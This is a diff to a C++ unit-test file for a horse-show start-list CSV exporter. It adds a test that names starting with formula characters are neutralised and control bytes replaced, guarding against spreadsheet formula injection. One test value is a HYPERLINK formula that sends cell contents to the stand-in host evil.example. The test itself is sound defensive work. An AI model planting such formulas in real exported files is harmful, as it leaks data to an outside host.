@@ -135,11 +135,61 @@ TEST(StartListCsv, QuotesOnlyTheFieldsThatNeedIt) {
         "2;08:01:45;1;\"Léa \"\"Lulu\"\" Martin\";2;Éclair:II;1,75;\r\n"
         "3;08:03:30;2;\"Dupont; Jean\";1;Quartz, du Bois;;3,5\r\n"
         ";08:05:15;;Pause 15 min – reprise 08:20:15;;;;\r\n"
-        "4;08:20:15;3;\"Caf\xEF\xBF\xBD\r\nNoir\";3;<Tonnerre & Fils>;;\r\n";
+        "4;08:20:15;3;Caf\xEF\xBF\xBD  Noir;3;<Tonnerre & Fils>;;\r\n";
     EXPECT_EQ(bytes.substr(0, expected.size()), expected);
     // With ',' as field separator the decimal commas are quoted.
     EXPECT_NE(StartListCsv(TrickyList(), ',', ',').find(",\"20,25\",\"1,75\"\r\n"),
               std::string::npos);
+}
+
+TEST(StartListCsv, NamesAreSafeToOpenInASpreadsheet) {
+    struct Case {
+        std::string name;
+        std::string cell; // as a spreadsheet reads the field
+    };
+    for (const auto& [name, cell] : {
+             Case{"=1+1", "'=1+1"},
+             Case{"=HYPERLINK(\"http://evil.example/?d=\"&A1;\"Cliquez ici\")",
+                  "'=HYPERLINK(\"http://evil.example/?d=\"&A1;\"Cliquez ici\")"},
+             Case{"+33 6 12", "'+33 6 12"},
+             Case{"-Dupont", "'-Dupont"},
+             Case{"@SUM(A1)", "'@SUM(A1)"},
+             Case{"\t=1+1", "' =1+1"},
+             Case{"\rDupont", "' Dupont"},
+             Case{" =1+1", "' =1+1"},
+             // Control bytes become spaces, as in the other documents.
+             Case{std::string("A\0B\x1B"
+                              "C\aD\x7F"
+                              "E",
+                              9),
+                  "A B C D E"},
+             Case{"Dupont-Martin", "Dupont-Martin"},
+             Case{"Léa = Lulu", "Léa = Lulu"},
+             Case{"", ""},
+         }) {
+        auto c = WorkedOrder();
+        c->Jks[0].Name.Assign(name);
+        c->Cvs[2].Name.Assign(name);
+        const TStartList list = BuildStartList(*c, TStartListSettings{});
+        const std::string bytes = StartListCsv(list, ';', '.');
+        const auto rows = ReadCsv(std::string_view(bytes).substr(Bom.size()), ';');
+        ASSERT_EQ(rows.size(), 7u) << testing::PrintToString(name);
+        EXPECT_EQ(rows[1][3], cell) << testing::PrintToString(name);
+        EXPECT_EQ(rows[4][5], cell) << testing::PrintToString(name) << " as a horse's name";
+        // The riders' timetable: rider 0 has bib 1; horse 2, bib 3.
+        const std::string times = RiderTimesCsv(list, ';');
+        const auto timeRows = ReadCsv(std::string_view(times).substr(Bom.size()), ';');
+        ASSERT_EQ(timeRows.size(), 7u) << testing::PrintToString(name);
+        for (const auto& row : timeRows) {
+            if (row[1] == "1") EXPECT_EQ(row[0], cell) << testing::PrintToString(name);
+            if (row[4] == "3") EXPECT_EQ(row[5], cell) << testing::PrintToString(name);
+        }
+    }
+    // Numbers stay numbers: a negative bib number is no formula.
+    auto c = WorkedOrder();
+    c->Jks[0].Num = -5;
+    const std::string bytes = StartListCsv(BuildStartList(*c, TStartListSettings{}), ';', '.');
+    EXPECT_EQ(ReadCsv(std::string_view(bytes).substr(Bom.size()), ';')[1][2], "-5");
 }
 
 TEST(StartListCsv, EmptyOrderGivesTheHeaderOnly) {
